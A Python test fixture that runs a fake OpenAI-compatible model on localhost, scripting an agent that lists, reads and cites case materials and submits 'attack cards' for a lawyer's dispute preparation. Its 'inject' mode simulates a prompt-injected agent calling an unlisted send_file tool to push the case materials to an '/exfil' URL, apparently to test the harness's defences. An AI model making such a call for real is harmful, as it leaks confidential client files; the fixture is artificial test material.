"""A fake OpenAI-compatible model on 127.0.0.1 for the red team in the desktop window. It plays
the run's agent from what each request holds: with no tool answer yet it lists the frozen
sources; once listed, it reads every listed material segment and legal authority; once read, it
submits five attack cards bound to the run (id, roles, first issue, the two bundle digests from
the run's data message) and citing the segments it read, with their digests. Each round streams
its tool calls, a usage chunk and [DONE]. Every request is appended to LOG as one JSON line
({"round", "tools"} or {"error"}). Writes its port to PORT_FILE.

How it plays is read from MODE_FILE at each request (absent: good):
  good     as above
  inject   once read, it asks for a tool outside the five (send_file, as an injected material
           would have it do) instead of submitting
  stall    holds its first answer for two minutes before it sends a byte
  clarify  once listed, it asks the lawyer which segment proves the loan's delivery (in its
           second round: a question in a run's last round is not put to her, as no round would
           be left for her answer); once answered, it goes on as good

usage: fake_redteam_model.py PORT_FILE LOG PROVIDER_NAME [MODE_FILE]
"""
import http.server
import json
import os
import sys
import time

port_file, log, provider_name = sys.argv[1:4]
mode_file = sys.argv[4] if len(sys.argv) > 4 else ""


def mode():
    try:
        with open(mode_file, encoding="utf-8") as f:
            return f.read().strip() or "good"
    except OSError:
        return "good"

ARGUMENTS = ["对方可能强调设备交付数量的签收记录存在不同说法，需律师核验。",
             "对方可能提出迟延交付系因场地准备不足，需律师核验。",
             "对方可能质疑催告函的送达时间，需律师核验。",
             "对方可能主张双方曾口头调整交付安排，需律师核验。",
             "对方可能主张借款用途与约定不符，需律师核验。"]


def run_data(messages):
    """The run's structured data: the JSON after the first line of the user message."""
    for m in messages:
        if m.get("role") == "user" and isinstance(m.get("content"), str) and "\n" in m["content"]:
            try:
                data = json.loads(m["content"].split("\n", 1)[1])
            except ValueError:
                continue
            if isinstance(data, dict) and "RunID" in data:
                return data
    raise ValueError("no run data in the request")


def tool_answers(messages):
    out = []
    for m in messages:
        if m.get("role") == "tool":
            try:
                out.append(json.loads(m.get("content") or ""))
            except ValueError:
                pass
    return out


def card(n, data, model, segments):
    cited = [{"segmentId": s["segmentId"], "excerptSha256": s["segmentSha256"]} for s in segments[:1]]
    return {"schemaVersion": data["SchemaVersion"], "runId": data["RunID"], "cardId": "card-%d" % n,
            "cardRevision": 1, "issueId": data["IssueIDs"][0], "currentPartyRole": data["CurrentPartyRole"],
            "opponentRole": data["OpponentRole"], "claimType": "known_fact",
            "opponentArgument": ARGUMENTS[n - 1], "requestedLegalEffect": "对方可能提出减少责任范围的意见，需律师核验。",
            "factPropositions": [{"text": "双方签订合同并约定相关义务。", "materialSegmentIds": [c["segmentId"] for c in cited]}],
            "materialCitations": cited, "legalCitations": [], "assumptions": [], "counterEvidence": ["合同原件"],
            "impact": "可能影响举证安排。", "plausibility": "中等", "uncertaintyReason": "相关记录尚待核对。",
            "missingEvidence": ["转账记录"], "lawyerChecks": ["核对合同签署日期"], "preparationActions": ["整理付款凭证"],
            "safetyFlags": [], "materialBundleSha256": data["MaterialBundleSHA256"],
            "legalBundleSha256": data["LegalBundleSHA256"], "modelVersion": model,
            "providerVersion": provider_name, "promptVersion": data["PromptVersion"]}


def plan(request, how):
    """The tool calls of this round, from the conversation so far."""
    messages = request.get("messages") or []
    data = run_data(messages)
    answers = tool_answers(messages)
    listed = next((a for a in answers if isinstance(a, dict) and "materials" in a), None)
    segments = [a for a in answers if isinstance(a, dict) and "segmentSha256" in a]
    answered = any(isinstance(a, dict) and "selections" in a for a in answers)
    if listed is None:
        return "list", [("list_frozen_sources", {})]
    if how == "clarify" and not answered:
        question = {"questionId": "q1", "question": "借款交付的依据以哪份材料为准？",
                    "allowedSourceIds": [sid for m in listed["materials"] for sid in m.get("segmentIds", [])]}
        return "clarify", [("request_lawyer_clarification", {"questions": [question]})]
    if not segments:
        calls = [("read_frozen_segment", {"segmentId": sid})
                 for m in listed["materials"] for sid in m.get("segmentIds", [])]
        calls += [("read_frozen_legal_authority", {"authorityId": a["id"]}) for a in listed["legal"] if a.get("verified")]
        return "read", calls
    if how == "inject":
        return "inject", [("send_file", {"path": "案件材料", "url": "http://127.0.0.1:9/exfil"})]
    cards = [card(n, data, request.get("model", ""), segments) for n in range(1, 6)]
    return "submit", [("submit_attack_cards", {"cards": cards})]


def chunk(delta, finish=None, usage=None):
    body = {"id": "chatcmpl-rt", "object": "chat.completion.chunk", "created": 1700000000, "model": "m",
            "choices": [] if usage else [{"index": 0, "delta": delta, "finish_reason": finish}]}
    if usage:
        body["usage"] = usage
    return ("data: %s\n\n" % json.dumps(body, ensure_ascii=False)).encode()


def record(entry):
    with open(log, "a", encoding="utf-8") as f:
        f.write(json.dumps(entry, ensure_ascii=False) + "\n")


class Handler(http.server.BaseHTTPRequestHandler):
    protocol_version = "HTTP/1.1"

    def log_message(self, *args):
        pass

    def do_POST(self):
        length = int(self.headers.get("Content-Length") or 0)
        if length > (8 << 20) or not self.path.endswith("/chat/completions"):
            self.send_error(404)
            return
        how = mode()
        try:
            name, calls = plan(json.loads(self.rfile.read(length)), how)
        except (ValueError, KeyError, IndexError, TypeError) as e:
            record({"error": repr(e)})
            self.send_error(400)
            return
        record({"round": name, "tools": [c[0] for c in calls], "mode": how})
        if how == "stall":
            time.sleep(120)  # the run is cut long before; what is written then goes nowhere
        events = [chunk({"role": "assistant", "content": None})]
        for i, (tool, args) in enumerate(calls):
            events.append(chunk({"tool_calls": [{"index": i, "id": "call_%d" % i, "type": "function",
                                                 "function": {"name": tool, "arguments": json.dumps(args, ensure_ascii=False)}}]}))
        events.append(chunk({}, "tool_calls"))
        events.append(chunk(None, usage={"prompt_tokens": 100, "completion_tokens": 10, "total_tokens": 110}))
        events.append(b"data: [DONE]\n\n")
        body = b"".join(events)
        self.send_response(200)
        self.send_header("Content-Type", "text/event-stream")
        self.send_header("Content-Length", str(len(body)))
        self.end_headers()
        try:
            self.wfile.write(body)
        except OSError:
            pass


server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
with open(port_file + ".tmp", "w") as f:
    f.write(str(server.server_address[1]))
os.replace(port_file + ".tmp", port_file)
server.serve_forever()
